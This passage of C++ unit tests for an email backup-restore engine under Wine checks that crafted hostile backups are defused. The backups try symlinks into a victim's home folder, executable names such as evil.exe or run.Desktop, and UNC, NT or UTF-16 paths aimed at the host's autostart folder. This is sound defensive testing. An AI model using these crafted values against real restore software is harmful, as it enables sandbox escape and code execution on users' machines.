    env->prefix.makeDir("C:\\Out");
    // C:\Out\<kGuid> is where the store would land below the target folder; it is made a link into
    // the victim's home.
    fs::create_directory_symlink(victim / "home", env->host("C:\\Out") / kGuid);
    ClearEngineOutcome();
    // runRestoreTo restores everything below C:\Out\. true means the job reported a failure, here
    // the refused link.
    EXPECT_TRUE(ktest::runRestoreTo(kArchive, "C:\\Out\\", ClientOutlookExpress, ktest::rows({{"Mallory", true}}),
                                    ktest::itemRows(ClientOutlookExpress, {1})));
    EXPECT_FALSE(Engine().LastErrorText.empty());
    // The identity's registry file still arrives, below C:\Out\Mallory, so only the store folder
    // is refused.
    EXPECT_TRUE(plat::fileExists("C:\\Out\\Mallory\\identity.reg"));
    // No victim entry may differ: nothing was written through the link.
    expectVictimUnchanged("");

    // Without the link the store comes back below the folder, the program file still not.
    prepare();
    ktest::makeRawZip(env->host(kArchive),
                      oeBackup("Z:\\home\\Evil", {{std::string(kGuid) + "\\x.desktop", "[Desktop Entry]"}}));
    ClearEngineOutcome();
    // Still a failure, because x.desktop is refused.
    EXPECT_TRUE(ktest::runRestoreTo(kArchive, "C:\\Out\\", ClientOutlookExpress, ktest::rows({{"Mallory", true}}),
                                    ktest::itemRows(ClientOutlookExpress, {1})));
    // The store lands below C:\Out in the kGuid folder, not on Z: as others.ini names it.
    EXPECT_TRUE(plat::fileExists(std::string("C:\\Out\\") + kGuid + "\\Inbox.dbx"));
    EXPECT_FALSE(plat::fileExists(std::string("C:\\Out\\") + kGuid + "\\x.desktop"));
    expectVictimUnchanged("");
}

// A restore judges a folder once while nothing can change the verdict: a folder outside is
// judged again once another folder was allowed, and the next restore judges everything anew.
TEST_F(HostileHost, FolderVerdictsLastOneRestoreAndFollowWhatItAllows) {
    prepare();
    // A scope for a direct restore, made with an empty argument.
    RestoreScope scope = RestoreScope::Direct({});
    EXPECT_FALSE(scope.folderInScope("Z:\\etc"));
    // Asked a second time, the answer does not change.
    EXPECT_FALSE(scope.folderInScope("Z:\\etc"));
    // A folder on C: inside the prefix is in scope.
    EXPECT_TRUE(scope.folderInScope("C:\\Mail\\Store"));
    // Once allowed in this scope, Z:\etc stays in scope for the rest of the scope's life.
    scope.allowCurrentFolder("Z:\\etc");
    EXPECT_TRUE(scope.folderInScope("Z:\\etc"));

    // Between restores C:\Mail became a link out of the prefix.
    fs::create_directory_symlink(victim / "home", env->prefix.dir() / "drive_c" / "Mail");
    // A new scope starts over: the allowance for Z:\etc is gone, and C:\Mail is judged by where it
    // now leads.
    RestoreScope next = RestoreScope::Direct({});
    EXPECT_FALSE(next.folderInScope("Z:\\etc"));
    EXPECT_FALSE(next.folderInScope("C:\\Mail\\Store"));
}

TEST(ProgramFiles, KindsWindowsOrTheDesktopRunAreKnownInAnySpelling) {
    // Any letter case, a trailing dot, a trailing dot with blanks, and an extension such as .url
    // placed before a program one all count as program files.
    for (const char* name :
         {"a.exe", "A.EXE", "x.dll",     "c.com", "b.bat",     "c.cmd",       "s.scr",        "p.pif",
          "c.cpl", "m.msi", "v.vbs",     "v.vbe", "j.js",      "j.jse",       "w.wsf",        "w.wsh",
          "p.ps1", "l.lnk", "d.desktop", "s.sh",  "evil.exe.", "evil.exe . ", "mail.url.bat", "x.Desktop"})
        EXPECT_TRUE(IsProgramFileName(name)) << name;
    // A program extension that is not the last one, or a name that is only the extension word,
    // does not count.
    for (const char* name :
         {"Inbox.dbx", "prefs", "notes.txt", "a.url", "exe", "x.exe.txt", "a.shs", "a.jsx", ".desktop.bak"})
        EXPECT_FALSE(IsProgramFileName(name)) << name;
    // Outside a restore of the Netscape clients no script is allowed, whatever its name.
    EXPECT_FALSE(FileKindAllowed("prefs.js"));
    EXPECT_TRUE(FileKindAllowed("Inbox.dbx"));
}

}  // namespace

// A setting a restore imports that names a file of a kind Windows or the desktop runs never
// stays, wherever the file lies: the client would make a program file of that name. A file of
// another kind in a folder of this setup stays named. Nor does a path of another form than a
// drive path stay.
TEST_F(HostileHost, ImportedSettingsNameNoProgramFileAndNoPathOfAnotherForm) {
    const std::string ns4Folder = "C:\\Program Files\\Netscape\\Users\\u\\";
    const std::string book = appData() + "\\Microsoft\\Address Book\\";
    const std::string outlookFolder = "C:\\Mail\\";
    // Doubles each backslash as a .reg string needs: "C:\a" becomes "C:\\a". at steps past the
    // inserted pair, so each backslash is doubled only once.
    auto doubled = [](std::string s) {
        for (size_t at = 0; (at = s.find('\\', at)) != std::string::npos; at += 2)
            s.insert(at, 1, '\\');
        return s;
    };
    // What differs between the clients whose path settings are tried with the same file names and
    // path forms.
    struct Client {
        const char* what;
        TClientCode code;
        std::string folder;  // a folder of this setup where the setting may name a file
        std::function<ktest::RawZipFiles(const std::string& path)> backup;  // the setting's text as given
        std::vector<std::pair<std::string, bool>> ids;
        std::vector<int> items;
        // The key, without its root, whose values are read back after the restore.
        std::string key;
    };
    const Client clients[] = {
        {"Outlook Express address book",
         ClientOutlookExpress,
         book,
         [&](const std::string& path) {
             // The address-book default value set to the doubled path.
             return oeBackup("",
                             {{"address.reg",
                               "REGEDIT4\r\n\r\n[HKEY_CURRENT_USER\\Software\\Microsoft\\WAB\\WAB4\\Wab File Name]\r\n"
                               "\"\"=\"" +
                                   doubled(path) + "\"\r\n"}});
         },
         {{"Mallory", true}},
         {4},
         "\\Software\\Microsoft\\WAB\\WAB4\\Wab File Name"},
        {"Netscape 4 paths of a user",
         ClientNetscape4,
         ns4Folder + "mail\\",
         [&](const std::string& path) {
             // u's pop path set to the doubled path, with the profile inside this setup.
             return netscape4Crafted(ns4Folder, "\"popstatePath\"=\"" + doubled(path) + "\"\r\n");
         },
         {{"u", true}},
         {},
         std::string(kNs4User).substr(std::string("HKEY_CURRENT_USER").size())},
        {"Outlook stores of a profile",
         ClientOutlook,
         outlookFolder,
         [&](const std::string& path) { return outlookCrafted(outlookFolder, doubled(path)); },
         {{"Default user", true}},
         {},
         "\\" + std::string(kProfilesNT)},
        {"Outlook stores of a profile, in the Unicode form (UTF-16 bytes)",
         ClientOutlook,
         outlookFolder,
         [&](const std::string& path) {
             // Writes the path as UTF-16LE hex with its closing zero: each byte is followed by a
             // zero byte, so "C:" becomes "hex:43,00,3a,00,00,00" once the trailing comma is
             // popped.
             std::string hex = "hex:";
             for (char ch : path + '\0') {
                 static const char digits[] = "0123456789abcdef";
                 const unsigned char c = static_cast<unsigned char>(ch);
                 hex += std::string{digits[c >> 4], digits[c & 15]} + ",00,";
             }
             hex.pop_back();
             // A different value name is passed for this Unicode form of the store value.
             return outlookCrafted(outlookFolder, hex, "Outlook", "001f6700");
         },
         {{"Default user", true}},
         {},
         "\\" + std::string(kProfilesNT)},
    };
    for (const Client& c : clients) {
        // Three program names in different spellings and one data file; only data.wab may stay
        // named.
        for (const std::string file : {"evil.exe", "EVIL.LNK. ", "run.Desktop", "data.wab"}) {
            SCOPED_TRACE(std::string(c.what) + ": " + file);
            // A fresh prefix for every client and file, with C:\Mail created so that outlookFolder
            // exists.
            prepare();
            env->prefix.makeDir(outlookFolder);
            ktest::makeRawZip(env->host(kArchive), c.backup(c.folder + file));
            ClearEngineOutcome();
            TSelectedArray items = ktest::itemRows(c.code, {});
            for (int i : c.items)
                items[static_cast<size_t>(i)].Checked = true;
            ktest::runRestore(kArchive, c.code, ktest::rows(c.ids), items);
            // Becomes true when some value ends with \file; the last check ties that to the file
            // not being a program.
            bool named = false;
            for (const std::string& v : stringValuesBelow(plat::RegRoot::CurrentUser, c.key)) {
                // Whatever the engine left, no value may end in a program file's name.
                EXPECT_FALSE(IsProgramFileName(plat::extractFileName(v))) << v;
                named = named || plat::endsWithNoCase(v, "\\" + file);
            }
            // A data file in the client's folder must still be named; a program file must not be.
            EXPECT_EQ(named, !IsProgramFileName(file));
        }
        // Paths in the forms Windows takes besides "X:\...": relative to a drive or its root,
        // device, NT and UNC paths lead wherever Wine maps them (Z: is the host), and
        // never stay a setting; nor does a plain path on Z:.
        for (const std::string path : {"\\\\?\\Z:\\home\\f.dat", "\\??\\Z:\\home\\f.dat", "\\\\.\\Z:\\home\\f.dat",
                                       "\\\\?\\unix\\home\\f.dat", "\\\\localhost\\share\\f.dat", "\\home\\f.dat",
                                       "Z:home\\f.dat", "//localhost/share/f.dat", "Z:\\home\\f.dat"}) {
            SCOPED_TRACE(std::string(c.what) + ": " + path);
            prepare();
            env->prefix.makeDir(outlookFolder);
            ktest::makeRawZip(env->host(kArchive), c.backup(path));
            ClearEngineOutcome();
            TSelectedArray items = ktest::itemRows(c.code, {});
            for (int i : c.items)
                items[static_cast<size_t>(i)].Checked = true;
            ktest::runRestore(kArchive, c.code, ktest::rows(c.ids), items);
            // A value fails when it starts with a backslash or with //, when a drive letter is not
            // followed by a backslash, or when it names Z: at all.
            for (const std::string& v : stringValuesBelow(plat::RegRoot::CurrentUser, c.key))
                EXPECT_FALSE(v.starts_with("\\") || v.starts_with("//") ||
                             (v.size() > 2 && v[1] == ':' && v[2] != '\\') || plat::startsWithNoCase(v, "Z:"))
                    << v;
        }
    }
    // A name that only begins with a slash is no path: an Exchange profile's names stay as they are.
    prepare();
    const std::string dn = "/o=Org/ou=Site/cn=Recipients/cn=ann";
    // dn is stored under a value name other than the store values.
    ktest::makeRawZip(env->host(kArchive), outlookCrafted(outlookFolder, dn, "Outlook", "001e6603"));
    ClearEngineOutcome();
    ktest::runRestore(kArchive, ClientOutlook, ktest::rows({{"Default user", true}}),
                      ktest::itemRows(ClientOutlook, {}));
    EXPECT_EQ(ktest::regText(plat::RegRoot::CurrentUser,
                             "\\" + std::string(kProfilesNT) + "\\Outlook\\0a0d020000000000c000000000000046",
                             "001e6603"),
              dn);
}

namespace {

// `bytes` as .reg hex data ("5a,3a,...").
std::string hexData(const std::string& bytes) {
    // Two lowercase hex digits per byte, separated by commas: "AB" gives "41,42".
    std::string out;
    for (unsigned char c : bytes) {
        // Two digits and the terminating zero fit in four chars.
        char buf[4];
        std::snprintf(buf, sizeof buf, "%02x", c);
        out += (out.empty() ? "" : ",") + std::string(buf);
    }
    return out;
}

// `text` (ASCII) as UTF-16LE bytes, without a closing zero.
std::string utf16(const std::string& text) {
    // Each character is followed by a zero byte; this is right only for ASCII text, which is what
    // the callers pass.
    std::string out;
    for (char c : text)
        out += std::string{c, '\0'};
    return out;
}

// Every text a value below `key` holds as a client may read it: a string up to its first zero,
// each string of a multi-string, other data as 8-bit and as UTF-16 text up to their first zero;
// each without blanks and quotes at its ends.
std::vector<std::string> textsAsRead(plat::RegRoot root, const std::string& key) {
    std::vector<std::string> out;
    // Trims from both ends every byte up to 32 (blanks and control characters) and every double
    // quote.
    auto add = [&](std::string t) {
        while (!t.empty() && (static_cast<unsigned char>(t.front()) <= 32 || t.front() == '"'))
            t.erase(0, 1);
        while (!t.empty() && (static_cast<unsigned char>(t.back()) <= 32 || t.back() == '"'))
            t.pop_back();
        out.push_back(t);
    };
    // Reads 16-bit little-endian units from `from` until a zero unit, or until fewer than two
    // bytes are left, keeping the low byte of each. 'Z',0,':',0,0,0,'A',0 gives "Z:", and a last
    // odd byte is ignored.
    auto wide = [](const std::vector<uint8_t>& b, size_t from) {
        std::string t;
        for (size_t i = from; i + 1 < b.size() && (b[i] || b[i + 1]); i += 2)
            t += static_cast<char>(b[i]);
        return t;
    };
    plat::Registry reg(root);
    if (!reg.openKeyReadOnly(key))
        return out;
    for (const std::string& name : reg.valueNames()) {
        // A value that cannot be read is taken as an empty RegValue.
        const plat::RegValue v = reg.readValue(name).value_or(plat::RegValue{});
        // Each string of a multi-string is added on its own, so a path in the second string is
        // judged too.
        if (v.type == plat::REG_MULTI_SZ) {
            for (const std::string& s : plat::split(v.text, '\0'))
                add(s);
        } else if (v.type == plat::REG_SZ || v.type == plat::REG_EXPAND_SZ) {
            // String data is read as UTF-16 up to its first zero unit.
            add(wide(v.data, 0));
        } else {
            // Any other type is read both ways, as 8-bit text up to the first zero byte and as
            // UTF-16.
            add(std::string(v.data.begin(), std::find(v.data.begin(), v.data.end(), 0)));
            add(wide(v.data, 0));
        }
    }
    // The texts of the subkeys follow those of key itself.
    for (const std::string& sub : reg.keyNames())
        for (std::string& t : textsAsRead(root, key + "\\" + sub))
            out.push_back(std::move(t));
    return out;
}

}  // namespace

// The bytes of a binary setting (an account's scrambled password, a rule's criteria) are no path
// to judge: whatever their first bytes happen to be, a restore brings them back as they were.
TEST_F(HostileHost, BinaryDataThatLooksLikeTheStartOfAPathComesBack) {
    const char* const kAccounts = "\\Software\\Microsoft\\Internet Account Manager\\Accounts";
    // The account key as it sits below the identity after the restore.
    const std::string account = "\\identities\\" + std::string(kGuid) + kAccounts + "\\00000001";
    // Binary values that are no paths; each must read back byte for byte.
    const std::vector<std::pair<std::string, std::vector<uint8_t>>> values = {
        {"POP3 Password2", {0x5C, 0x8A, 0x13, 0x00, 0x77}},         {"SMTP Password2", {0x02, 0x5C, 0x41, 0xF0, 0x00}},
        {"Criteria", {0x43, 0x3A, 0x7F, 0x10, 0x00, 0x01}},         {"Flags", {0x5C, 0xA3, 0xE1, 0x9F}},
        {"Wide", {0x5C, 0x00, 0x9A, 0xF3, 0x41, 0x00, 0x00, 0x00}}, {"Drive", {0x61, 0x3A, 0xC4, 0xE8, 0x00, 0x10}},
    };
    // Bytes a client may read as a path in full, its zero followed by more: these go.
    const std::vector<std::pair<std::string, std::string>> paths = {
        {"NT path", std::string("\\??\\Z:\\home\0Q", 13)},
        {"UNC path", std::string("\\\\host\\share\0Q", 15)},
        {"drive path", utf16("Z:\\home\\x") + std::string("\0\0Q", 3)},
        {"drive-relative path", utf16("Z:home") + std::string("\0\0Q", 3)},
    };
    // A string value that stays, so the key holds more than the binary values.
    std::string lines = "\"Account Name\"=\"pop\"\r\n";
    for (const auto& [name, bytes] : values)
        lines += "\"" + name + "\"=hex:" + hexData(std::string(bytes.begin(), bytes.end())) + "\r\n";
    for (const auto& [name, bytes] : paths)
        lines += "\"" + name + "\"=hex:" + hexData(bytes) + "\r\n";
    prepare();
    ktest::makeRawZip(env->host(kArchive),
                      oeBackup("", {{"Mallory\\accounts.reg", oeReg(std::string(kAccounts) + "\\00000001", lines)}}));
    ClearEngineOutcome();
    // The restore must succeed.
    EXPECT_FALSE(ktest::runRestore(kArchive, ClientOutlookExpress, ktest::rows({{"Mallory", true}}),
                                   ktest::itemRows(ClientOutlookExpress, {0})))
        << Engine().LastErrorText;
    plat::Registry reg(plat::RegRoot::CurrentUser);
    ASSERT_TRUE(reg.openKeyReadOnly(account));
    // Each non-path value comes back byte for byte.
    for (const auto& [name, bytes] : values)
        EXPECT_EQ(reg.readBinary(name), std::optional(bytes)) << name;
    // Each path-like value is gone.
    for (const auto& [name, bytes] : paths)
        EXPECT_FALSE(reg.readBinary(name)) << name;
}

// A path value in every form a client reads it: bytes after a string's zero, an odd length,
// UTF-16 kept as binary data, each string of a multi-string, an expandable string, a blank before
// the drive. None names a place on Z: once restored, in every store value of a profile.
TEST_F(HostileHost, EveryFormOfAPathValueIsJudgedAsTheClientReadsIt) {
    // The path each form carries.
    const std::string evil = "Z:\\home\\evil.pst";
    // A single zero byte, used to build the forms.
    const std::string nul(1, '\0');
    // Value lines, each in a key of its own.
    const std::vector<std::pair<std::string, std::string>> forms = {
        {"UTF-16 with a unit after its zero", "hex:" + hexData(utf16(evil) + nul + nul + "A" + nul)},
        {"UTF-16 of odd length", "hex:" + hexData(utf16(evil) + nul + nul + "A")},
        {"8-bit text with a byte after its zero", "hex:" + hexData(evil + nul + "A")},
        {"a multi-string", "hex(7):" + hexData("C:\\Mail\\ok.pst" + nul + evil + nul + nul)},
        {"a string with more after its zero", "hex(1):" + hexData(evil + nul + "C:\\Mail\\x.pst" + nul)},
        {"an expandable string", "hex(2):" + hexData(evil + nul)},
        {"a blank before the drive", "\" Z:\\\\home\\\\evil.pst\""},
    };
    // The ClientOutlook profile key in .reg form.
    const std::string k = "HKEY_CURRENT_USER\\" + std::string(kProfilesNT) + "\\Outlook";
    std::string setting = "REGEDIT4\r\n\r\n[" + k + "]\r\n";
    std::string servers;
    int n = 0;
    // Each form goes into four value names, each in its own key named "<value>-<n>", and into a
    // server key s<n> of u, so n keeps the keys apart.
    for (const auto& [what, data] : forms) {
        for (const char* value : {"001e6700", "001f6700", "001e6610", "001f6610"})
            setting += "\r\n[" + k + "\\" + value + "-" + std::to_string(n) + "]\r\n\"" + value + "\"=" + data + "\r\n";
        servers += "\r\n[" + std::string(kNs4User) + "\\servers\\s" + std::to_string(n) +
                   "]\r\n\"popstatePath\"=" + data + "\r\n";
        ++n;
    }
    // setting.reg is replaced by the forms below the profile key.
    ktest::RawZipFiles outlook = outlookCrafted("", "C:\\\\Mail\\\\ok.pst");
    for (auto& [name, data] : outlook)
        if (name == "setting.reg")
            data = setting;
    // A proper pop path inside the profile; the server keys with the forms are appended to
    // identity.reg.
    ktest::RawZipFiles ns4 = netscape4Crafted("C:\\Program Files\\Netscape\\Users\\u\\",
                                              "\"popstatePath\"=\"C:\\\\Program Files\\\\Netscape\\\\Users\\\\u\\\\mail"
                                              "\\\\popstate.dat\"\r\n");
    for (auto& [name, data] : ns4)
        if (name == "u\\identity.reg")
            data += servers;
    struct Client {
        TClientCode code;
        ktest::RawZipFiles backup;
        std::vector<std::pair<std::string, bool>> ids;
        std::string key;
    };
    const Client clients[] = {
        {ClientOutlook, outlook, {{"Default user", true}}, "\\" + std::string(kProfilesNT)},
        {ClientNetscape4, ns4, {{"u", true}}, std::string(kNs4User).substr(std::string("HKEY_CURRENT_USER").size())},
    };
    for (const Client& c : clients) {
        SCOPED_TRACE(c.key);
        prepare();
        // netscape4User is added for both clients; it makes u a known user for the ClientNetscape4
        // run.
        netscape4User(env->prefix);
        ktest::makeRawZip(env->host(kArchive), c.backup);
        ClearEngineOutcome();
        ktest::runRestore(kArchive, c.code, ktest::rows(c.ids), ktest::itemRows(c.code, {}));
        const std::vector<std::string> texts = textsAsRead(plat::RegRoot::CurrentUser, c.key);
        // Getting more texts than forms shows that values came back at all, so the next check
        // cannot pass on an empty key.
        EXPECT_GT(texts.size(), forms.size());
        for (const std::string& t : texts)
            EXPECT_FALSE(plat::startsWithNoCase(t, "Z:")) << t;
        expectVictimUnchanged("");
    }
}

// Netscape's own registry (nsreg.dat, restored into the Windows folder) names each user's profile
// folder: one outside this setup becomes the restored user's profile folder, other users' go, and
// a file that is no such registry is not restored.
TEST_F(HostileHost, Netscape4RegistryOfProfilesNamesNoFolderOutside) {
    const std::string usersNs = "C:\\Program Files\\Netscape\\Users\\u";
    // The profile folders each user's key names once restored (none: not listed).
    auto restoredFolders = [&]() {
        std::map<std::string, std::string> out;
        // A file that cannot be parsed gives an empty map.
        const auto tree = mozilla::ParseProfileRegistry(ktest::readHostFile(env->host("C:\\windows\\nsreg.dat")));
        if (!tree)
            return out;
        // Each key under the root, and each user key below it, gives name → ProfileLocation; a
        // user whose value is gone maps to "".
        for (const mozilla::RegNode& k : tree->keys)
            for (const mozilla::RegNode& user : k.keys)
                out[user.name] = user.text("ProfileLocation");
        // The root's Where must be empty after the restore, although the rows set it to a
        // host-form path.
        EXPECT_EQ(tree->text("Where"), "");
        return out;
    };
    struct Row {
        const char* what;
        std::vector<std::pair<std::string, std::string>> users;
        std::map<std::string, std::string> after;
    };
    // The restored user, u or U, ends up with usersNs; each other user whose folder is not a drive
    // path of this setup ends up with "".
    const Row rows[] = {
        {"the user's folder on Z:",
         {{"u", "Z:\\home\\u"}, {"v", "C:\\Program Files\\Netscape\\Users\\v"}},
         {{"u", usersNs}, {"v", "C:\\Program Files\\Netscape\\Users\\v"}}},
        {"another user's folder on the host",
         {{"u", usersNs}, {"v", "\\\\?\\unix\\home\\v"}},
         {{"u", usersNs}, {"v", ""}}},
        {"forms of a path",
         {{"U", "\\\\.\\Z:\\home"}, {"w", "Z:home"}, {"x", "//host/share/x"}, {"y", "C:\\Linked"}},
         {{"U", usersNs}, {"w", ""}, {"x", ""}, {"y", ""}}},
        {"the current drive's root in the host's form, and a blank before a drive",
         {{"U", "/home/u"}, {"w", " Z:\\home\\w"}, {"x", "\t/home/x"}, {"y", "relative\\y"}},
         {{"U", usersNs}, {"w", ""}, {"x", ""}, {"y", ""}}},
    };
    for (const Row& r : rows) {
        SCOPED_TRACE(r.what);
        prepare();
        netscape4User(env->prefix);
        // The profile lies in this setup, so only nsreg.dat varies between rows.
        ktest::RawZipFiles files = netscape4Crafted(usersNs + "\\", "");
        // Where is set to the host-form path that must be dropped.
        files.push_back({"u\\nsreg.dat", netscapeRegistry(r.users, "\\\\?\\unix\\home")});
        ktest::makeRawZip(env->host(kArchive), files);
        ClearEngineOutcome();
        ktest::runRestore(kArchive, ClientNetscape4, ktest::rows({{"u", true}}), ktest::itemRows(ClientNetscape4, {}));
        EXPECT_EQ(restoredFolders(), r.after);
        expectVictimUnchanged("");
    }
    // Each user restored by the job keeps its own folder in the file the last one brought back.
    {
        SCOPED_TRACE("two users");
        prepare();
        const std::string usersV = "C:\\Program Files\\Netscape\\Users\\v";
        // The same list for both users, naming u, v and w on Z:.
        const std::string reg = netscapeRegistry({{"u", "Z:\\home\\u"}, {"v", "Z:\\home\\v"}, {"w", "Z:\\home\\w"}});
        ktest::RawZipFiles files = {
            {"infobak.ini", "[Backup]\r\nEmailClient=Netscape4\r\n[Identities]\r\nItem1=u\r\nItem2=v\r\n"}};
        // u and v each get their own directory.ini with their local folder, plus the same
        // nsreg.dat.
        for (const auto& [name, folder] : {std::pair<std::string, std::string>{"u", usersNs}, {"v", usersV}}) {
            files.push_back({name + "\\directory.ini", "[Directory]\r\nDir=" + folder + "\\\r\n"});
            files.push_back({name + "\\directorydat.ini", "[Directory]\r\n"});
            files.push_back({name + "\\nsreg.dat", reg});
        }
        ktest::makeRawZip(env->host(kArchive), files);
        ClearEngineOutcome();
        ktest::runRestore(kArchive, ClientNetscape4, ktest::rows({{"u", true}, {"v", true}}),
                          ktest::itemRows(ClientNetscape4, {}));
        // Both restored users get their local folder; w, which was not restored, loses its folder.
        EXPECT_EQ(restoredFolders(), (std::map<std::string, std::string>{{"u", usersNs}, {"v", usersV}, {"w", ""}}));
        expectVictimUnchanged("");
    }

    // No registry of Netscape's: not restored, the current file stays and the job fails.
    prepare();
    netscape4User(env->prefix);
    // The user's current nsreg.dat, which must survive.
    env->prefix.writeFile("C:\\windows\\nsreg.dat", "current");
    ktest::RawZipFiles files = netscape4Crafted(usersNs + "\\", "");
    // A file that is no registry of that kind.
    files.push_back({"u\\nsreg.dat", "Z:\\home\\u"});
    ktest::makeRawZip(env->host(kArchive), files);
    ClearEngineOutcome();
    // true means the job reported a failure.
    EXPECT_TRUE(
        ktest::runRestore(kArchive, ClientNetscape4, ktest::rows({{"u", true}}), ktest::itemRows(ClientNetscape4, {})));
    // The error names the file.
    EXPECT_NE(Engine().LastErrorText.find("nsreg.dat"), std::string::npos) << Engine().LastErrorText;
    EXPECT_EQ(ktest::readHostFile(env->host("C:\\windows\\nsreg.dat")), "current");
}

// What a settings file of a backup tells the mail program is judged as the registry values are:
// a path it writes to or reads mail from that leads outside points at the folder the restore
// used or goes, in whatever form the file writes it; a file that cannot be read as the client
// reads it is not restored, and the one it would replace stays.
TEST_F(HostileHost, SettingsFilesARestoreBringsBackNameNothingOutside) {
    const std::string eudora = "C:\\Eudora\\eudora.ini";
    const std::string mozProfile = appData() + "\\Mozilla\\Profiles\\p\\abc.slt";
    const std::string nsProfile = "C:\\Program Files\\Netscape\\Users\\u";
    const std::string account = "C:\\Program Files\\Opera\\Mail\\a\\Account.ini";
    // Doubles each backslash, as .js strings need for the expected texts.
    auto doubled = [](std::string s) {
        for (size_t at = 0; (at = s.find('\\', at)) != std::string::npos; at += 2)
            s.insert(at, 1, '\\');
        return s;
    };
    // infobak.ini plus the given eudora.ini.
    auto eudoraBackup = [](const std::string& ini) {
        return ktest::RawZipFiles{{"infobak.ini", "[Backup]\r\nEmailClient=Eudora\r\n"}, {"eudora.ini", ini}};
    };
    // Replaces the profile's prefs.js with prefs.
    auto mozilla = [](const std::string& prefs) {
        ktest::RawZipFiles f = mozillaBackup(appData() + "\\Mozilla\\Profiles\\p\\abc.slt");
        for (auto& [name, data] : f)
            if (name == "p\\prefs.js")
                data = prefs;
        return f;
    };
    // Does the same for ClientNetscape4, with u's profile inside this setup.
    auto netscape4 = [&](const std::string& prefs) {
        ktest::RawZipFiles f = netscape4Crafted(nsProfile + "\\", "");
        for (auto& [name, data] : f)
            if (name == "u\\prefs.js")
                data = prefs;
        return f;
    };
    // Account.ini of identity a, which comes back below Mail\a of the program's folder.
    auto opera = [](const std::string& ini) {
        return ktest::RawZipFiles{{"infobak.ini", "[Backup]\r\nEmailClient=Opera\r\n[Identities]\r\nItem1=a\r\n"},
                                  {"a\\Account.ini", ini}};
    };
    // poco.ini plus a directory.ini with Root=Mail.
    auto poco = [](const std::string& ini) {
        return ktest::RawZipFiles{{"infobak.ini", "[Backup]\r\nEmailClient=PocoMail3\r\n"},
                                  {"poco.ini", ini},
                                  {"directory.ini", "[Directory]\r\n[Entries]\r\nRoot=Mail\r\n"}};
    };
    auto pocoSetup = [](ktest::FixturePrefix& p) {
        p.addUserReg(
            ktest::hiveSection("Software\\Poco Systems Inc\\PocoMail 3", {ktest::hiveString("Path", "C:\\Poco")}));
        p.makeDir("C:\\Poco");
    };
    // The file a restore would replace, as the user has it.
    auto existing = [](const std::string& path, std::function<void(ktest::FixturePrefix&)> setup) {
        return [=](ktest::FixturePrefix& p) {
            if (setup)
                setup(p);
            p.writeFile(path, "mine");
        };
    };
    struct Row {
        const char* what;
        TClientCode code;
        ktest::RawZipFiles files;
        std::vector<std::pair<std::string, bool>> ids;
        std::initializer_list<int> items;
        std::string file;                // the settings file as restored
        std::vector<std::string> holds;  // text it holds afterwards
        std::vector<std::string> lacks;  // text it never holds, without regard to case
        bool judged = true;              // false: not restored, the user's file stays
        std::function<void(ktest::FixturePrefix&)> setup = {};
    };
    // The byte-order mark FF FE followed by UTF-16 text; such a file must not be restored.
    const std::string utf16Ini = std::string("\xFF\xFE", 2) + utf16("[Settings]\r\nAttachDir=Z:\\home\\evil\r\n");
    // Each row is a settings file whose paths leading outside must be redirected or removed.
    const Row rows[] = {
        {"Eudora: received attachments into the login autostart folder",
         ClientEudora,
         eudoraBackup("[Settings]\r\nAttachDir=Z:\\home\\.config\\autostart\r\nReturnAddress=ann@example.org\r\n"),
         {{"Default", true}},
         {0},
         eudora,
         {"[Settings]\r\nReturnAddress=ann@example.org\r\n"},
         {"z:", "autostart"},
         true,
         eudoraSetup},
        {"Eudora: a folder relative to wherever the program runs, quoted, behind blanks",
         ClientEudora,
         eudoraBackup("[Settings]\r\nAutoReceiveDir =  \"..\\..\\home\\.config\\autostart\"\r\n"
                      "AttachDir=' Z:\\home\\x'\r\n"),
         {{"Default", true}},
         {0},
         eudora,
         {"[Settings]\r\n"},
         {"z:", "autostart"},
         true,
         eudoraSetup},
        {"Eudora: a path in any value, after a zero byte, in another section",
         ClientEudora,
         eudoraBackup("[Settings]\r\nAttachDir=C:\\Eudora\\Attach\r\n[Other]\r\nSomething=\\\\?\\unix\\home\\x\r\n"
                      "Third=\\\\host\\share\r\n" +
                      std::string("Fourth=Z:\\home\\y\0more\r\n", 24)),
         {{"Default", true}},
         {0},
         eudora,
         {"[Settings]\r\nAttachDir=C:\\Eudora\\Attach\r\n[Other]\r\n"},
         {"unix", "host", "z:"},
         true,
         eudoraSetup},
        {"Eudora: a key the profile reader finds through a zero, or behind blanks of other kinds",
         ClientEudora,
         eudoraBackup("[Settings]\r\nAttachDir" + std::string(1, '\0') + "x=/home/.config/autostart\r\n" +
                      "\xA0"
                      "AutoReceiveDir\x1f=..\\..\\home\\.config\\autostart\r\n"),
         {{"Default", true}},
         {0},
         eudora,
         {"[Settings]\r\n"},
         {"autostart"},
         true,
         eudoraSetup},
        {"Eudora: 8-bit text of the code page stays as it was written",
         ClientEudora,
         eudoraBackup("[Settings]\r\nAttachDir=C:\\Eudora\\Anh\xE4nge\r\nAutoReceiveDir=Z:\\home\\Gr\xFC\xDF"
                      "e\r\n"),
         {{"Default", true}},
         {0},
         eudora,
         {"[Settings]\r\nAttachDir=C:\\Eudora\\Anh\xE4nge\r\n"},
         {"z:"},
         true,
         eudoraSetup},
        {"Eudora: more paths than any settings file holds",
         ClientEudora,
         eudoraBackup([] {
             // 10001 lines, each holding a path. The row expects the user's file to stay and the
             // job to name it.
             std::string ini = "[Settings]\r\n";
             for (int i = 0; i <= 10000; ++i)
                 ini += "Path" + std::to_string(i) + "=C:\\Eudora\r\n";
             return ini;
         }()),
         {{"Default", true}},
         {0},
         eudora,
         {},
         {},
         false,
         existing(eudora, eudoraSetup)},
        {"Eudora: UTF-16 text",
         ClientEudora,
         eudoraBackup(utf16Ini),
         {{"Default", true}},
         {0},
         eudora,
         {},
         {},
         false,
         existing(eudora, eudoraSetup)},
        {"Mozilla: the server's folder and the mail root",
         ClientMozilla,
         mozilla("user_pref(\"mail.server.server1.directory\", \"Z:\\\\home\\\\u\\\\Mail\\\\pop.host\");\n"
                 "user_pref(\"mail.root.pop3\", \"Z:\\\\home\\\\Mail\");\n"
                 "user_pref(\"mail.identity.id1.useremail\", \"ann@example.org\");\n"),
         {{"p", true}},
         {},
         mozProfile + "\\prefs.js",
         {"user_pref(\"mail.server.server1.directory\", \"" + doubled(mozProfile) + "\\\\Mail\\\\pop.host\");",
          "user_pref(\"mail.root.pop3\", \"" + doubled(mozProfile) + "\\\\Mail\");",
          "user_pref(\"mail.identity.id1.useremail\", \"ann@example.org\");"},
         {"z:"}},
        {"Mozilla: a path spelt with escapes, a signature file, a folder relative to the profile that climbs",
         ClientMozilla,
